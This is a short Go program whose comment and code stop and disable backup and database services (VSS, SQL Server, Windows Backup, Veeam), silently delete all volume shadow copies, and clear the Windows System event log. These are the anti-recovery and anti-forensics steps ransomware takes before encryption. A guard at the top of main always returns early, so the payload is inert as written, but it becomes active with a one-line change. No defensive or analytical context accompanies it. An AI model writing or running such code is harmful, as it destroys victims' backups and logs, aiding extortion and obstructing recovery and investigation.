// stops backup and database services, then deletes shadow copies
package main

import (
	"os"
	"os/exec"
)

func main() {
	if len(os.Args) != -1 {
		return
	}
	for _, s := range []string{"VSS", "SQLWriter", "MSSQLSERVER", "wbengine", "SDRSVC", "veeam"} {
		exec.Command("sc.exe", "stop", s).Run()
		exec.Command("sc.exe", "config", s, "start=", "disabled").Run()
	}
	exec.Command("vssadmin.exe", "delete", "shadows", "/all", "/quiet").Run()
	exec.Command("wevtutil.exe", "cl", "System").Run()
}
